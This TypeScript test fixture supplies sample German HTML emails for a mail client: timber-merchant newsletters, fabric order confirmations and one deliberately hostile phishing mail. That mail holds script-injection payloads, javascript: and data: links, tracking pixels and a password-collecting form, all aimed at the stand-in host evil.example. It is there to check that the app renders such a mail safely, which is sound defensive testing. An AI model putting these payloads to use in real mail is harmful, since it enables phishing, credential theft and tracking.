/** HTML mails from suppliers and strangers. `{photo}` is replaced by the address of a generated picture. */
type PagePlan = { from: string; address: string; mails: { subject: string; text: string; html: string }[] };

const newsletter = (title: string, intro: string, offers: [string, string, string][]) => `<!doctype html>
<html lang="de"><head><meta charset="utf-8"><title>${title}</title><style>
@media (max-width:480px){.half{display:block!important;width:100%!important}}
a{color:#7a4b1e}</style></head>
<body style="margin:0;background:#efe9e1"><div style="display:none">${intro}</div>
<table role="presentation" width="100%" cellpadding="0" cellspacing="0"><tr><td align="center" style="padding:24px 8px">
<table role="presentation" width="600" cellpadding="0" cellspacing="0" style="max-width:600px;width:100%;background:#fff;font-family:Georgia,serif;color:#33291f">
<tr><td style="padding:28px 32px 8px;font-size:13px;letter-spacing:3px;text-transform:uppercase">Holzhandel Brandt &amp; Söhne</td></tr>
<tr><td style="padding:0 32px;font-size:30px;line-height:1.2">${title}</td></tr>
<tr><td style="padding:16px 32px;font-size:16px;line-height:1.6">${intro}</td></tr>
<tr><td><img src="{photo}" width="600" alt="Eichenbohlen im Trockenlager" style="display:block;width:100%;height:auto"></td></tr>
<tr><td style="padding:16px 24px"><table role="presentation" width="100%"><tr>
${offers
  .map(
    ([
      name,
      detail,
      price,
    ]) => `<td class="half" width="50%" valign="top" style="padding:8px;font-size:15px;line-height:1.5">
<strong>${name}</strong><br>${detail}<br><span style="font-size:20px;color:#7a4b1e">${price}</span><br><a href="https://holz-brandt.example/angebot">Ansehen</a></td>`,
  )
  .join('\n')}
</tr></table></td></tr>
<tr><td align="center" style="padding:8px 32px 28px"><a href="https://holz-brandt.example/lager" style="display:inline-block;padding:14px 26px;background:#33291f;color:#fff;text-decoration:none">Zum Lagerbestand</a></td></tr>
<tr><td style="padding:16px 32px 28px;border-top:1px solid #ddd2c4;font:12px/1.5 Arial,sans-serif;color:#8a7b6a">Holzhandel Brandt &amp; Söhne, Am Sägewerk 4, 29451 Dannenberg<br>
<a href="https://holz-brandt.example/abmelden">Abmelden</a> · <a href="mailto:brandt@holz-brandt.example">Antworten</a> · <a href="tel:+494066969170">040 66969170</a></td></tr>
</table></td></tr></table></body></html>`;

const order = (title: string, rows: [string, string, number, string][], total: string) => `<!doctype html>
<html lang="de"><head><meta charset="utf-8"><title>${title}</title></head>
<body style="margin:0;padding:20px;font-family:Helvetica,Arial,sans-serif;font-size:14px;color:#222">
<h1 style="font-size:22px">${title}</h1><p>Guten Tag Frau Petersen,<br>vielen Dank für Ihre Bestellung bei Stoffwerk Weimar.</p>
<table width="100%" cellpadding="8" cellspacing="0" border="0" style="border-collapse:collapse;min-width:520px">
<thead><tr bgcolor="#e8eef2"><th align="left">Artikel</th><th align="left">Farbe</th><th align="right">Meter</th><th align="right">Summe</th></tr></thead>
<tbody>${rows
  .map(
    ([name, color, amount, sum]) =>
      `<tr style="border-bottom:1px solid #dde3e8"><td>${name}</td><td>${color}</td><td align="right">${amount}</td><td align="right">${sum}</td></tr>`,
  )
  .join('')}
<tr><td colspan="3" align="right"><strong>Gesamt inkl. 19 % MwSt.</strong></td><td align="right"><strong>${total}</strong></td></tr></tbody></table>
<p>Lieferadresse: Tannhof Möbel, Wareneingang, Tor 2, 22113 Hamburg</p>
<p><a href="https://stoffwerk-weimar.example/bestellung/88412">Bestellung ansehen</a></p>
<blockquote style="border-left:3px solid #c5d0d8;margin:0;padding-left:12px;color:#666">Ihre Nachricht: Bitte die Ballen einzeln einwickeln, danke!</blockquote></body></html>`;

/**
 * Tries everything that a mail must not be able to do. The app has to show it without
 * leaving the page, running code or sending a request.
 */
const hostile = `<!doctype html><html><head><meta charset="utf-8"><title>Konto bestätigen</title>
<base href="https://evil.example/"><meta http-equiv="refresh" content="1;url=https://evil.example/refresh">
<link rel="stylesheet" href="https://evil.example/track.css">
<style>@import url(https://evil.example/import.css);body{background:url(https://evil.example/background.png)}
.cover{position:fixed;inset:0;z-index:99999;background:#fff8;pointer-events:none}</style>
<script>window.hostileMailRan=true;try{parent.hostileMailRan=true;parent.document.title="hacked"}catch(e){}location="https://evil.example/script"</script></head>
<body onload="parent.hostileMailRan=true"><div class="cover"></div>
<h2>Ihr Konto wurde eingeschränkt</h2><p>Bitte bestätigen Sie Ihre Daten innerhalb von 24 Stunden.</p>
<img src="https://evil.example/pixel.gif?who=jana" referrerpolicy="unsafe-url" width="1" height="1" alt=""><img src="x" onerror="parent.hostileMailRan=true" alt="">
<svg onload="parent.hostileMailRan=true"><a href="javascript:parent.hostileMailRan=true"><text y="20">Klick</text></a></svg>
<form action="https://evil.example/collect" method="post"><label>E-Mail <input name="email"></label>
<label>Passwort <input name="password" type="password"></label><button>Jetzt bestätigen</button></form>
<p><a href="javascript:parent.hostileMailRan=true">Hier klicken</a> · <a href="data:text/html,<script>alert(1)</script>">oder hier</a>
· <a href="https://evil.example/login" target="_top">https://tannhof.example/login</a></p>
<div><template shadowrootmode="open"><a href="https://evil.example/hidden">Oder hier</a></template></div>
<svg height="20"><defs><a id="link" href="https://evil.example/repeated"><rect width="90" height="20"/></a></defs><use href="#link"/></svg>
<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/object"></object><embed src="https://evil.example/embed">
</body></html>`;

export const pages: PagePlan[] = [
  {
    from: 'Holzhandel Brandt',
    address: 'newsletter@holz-brandt.example',
    mails: [
      {
        subject: 'Frisch eingeschnitten: Kirsche aus dem Wendland',
        text: 'Zwölf Stämme Kirsche, vor drei Jahren gefällt und langsam getrocknet. Erst ab 2 Festmetern.',
        html: newsletter('Kirsche aus dem Wendland', 'Zwölf Stämme, vor drei Jahren gefällt und langsam getrocknet.', [
          ['Kirsche, 52 mm', 'Unbesäumt, 2,5 bis 3,2 m', '1.480 €/m³'],
          ['Esche, 40 mm', 'Hell, kernfrei', '890 €/m³'],
        ]),
      },
      {
        subject: 'Räumungsverkauf Halle 3: 20 % auf Eiche',
        text: 'Wir brauchen Platz! Bis Freitag 20 % auf alle Eichenbohlen aus Halle 3.',
        html: newsletter(
          'Halle 3 muss leer werden',
          'Bis Freitag gibt es 20 % auf alle Eichenbohlen. Selbstabholer bekommen einen Kaffee dazu.',
          [
            ['Eiche, 65 mm', 'Rustikal, mit Ästen', '1.190 €/m³'],
            ['Eiche, 33 mm', 'A-Qualität', '1.640 €/m³'],
          ],
        ),
      },
      {
        subject: 'Einladung zum Sägetag am Samstag',
        text: 'Am Samstag läuft das alte Gatter wieder. Kommen Sie vorbei, bringen Sie Kinder und Ohrenschützer mit!',
        html: newsletter(
          'Sägetag: Das alte Gatter läuft',
          'Am Samstag ab 10 Uhr, mit Führung, Suppe und Spänen in den Schuhen.',
          [
            ['Führung', 'Vom Stamm zur Bohle, 45 Minuten', 'frei'],
            ['Kinderwerkstatt', 'Vogelhäuser bauen', '5 €'],
          ],
        ),
      },
    ],
  },
  {
    from: 'Stoffwerk Weimar',
    address: 'bestellung@stoffwerk-weimar.example',
    mails: [
      {
        subject: 'Bestellbestätigung 88412',
        text: 'Vielen Dank für Ihre Bestellung: 40 m Leinen, 25 m Cord, 12 m Samt. Gesamt: 3.146,36 €.',
        html: order(
          'Bestellbestätigung 88412',
          [
            ['Leinen schwer', 'Petrol', 40, '1.240,00 €'],
            ['Cord breit', 'Rost', 25, '862,50 €'],
            ['Samt', 'Nachtblau', 12, '541,50 €'],
          ],
          '3.146,36 €',
        ),
      },
      {
        subject: 'Ihre Lieferung 88412 ist unterwegs',
        text: 'Drei Ballen sind heute an die Spedition gegangen. Ankunft voraussichtlich übermorgen.',
        html: order(
          'Lieferschein zu 88412',
          [
            ['Leinen schwer', 'Petrol', 40, '–'],
            ['Cord breit', 'Rost', 25, '–'],
            ['Samt', 'Nachtblau', 12, '–'],
          ],
          'bezahlt',
        ),
      },
      {
        subject: 'Muster der Herbstkollektion',
        text: 'Das Musterbuch liegt in der Post. Besonders schön: Wollfilz in Moosgrün.',
        html: '',
      },
    ],
  },
  {
    from: 'Konto Sicherheit',
    address: 'service@konto-pruefung.example',
    mails: [
      {
        subject: 'Wichtige Mitteilung',
        text: 'Sehr geehrter Kunde, in Kürze erhalten Sie eine wichtige Mitteilung.',
        html: '',
      },
      {
        subject: 'Ihr Konto wurde eingeschränkt',
        text: 'Bitte bestätigen Sie Ihre Daten innerhalb von 24 Stunden.',
        html: hostile,
      },
      { subject: 'Letzte Mahnung', text: 'Ihr Konto wird heute geschlossen.', html: '' },
    ],
  },
];
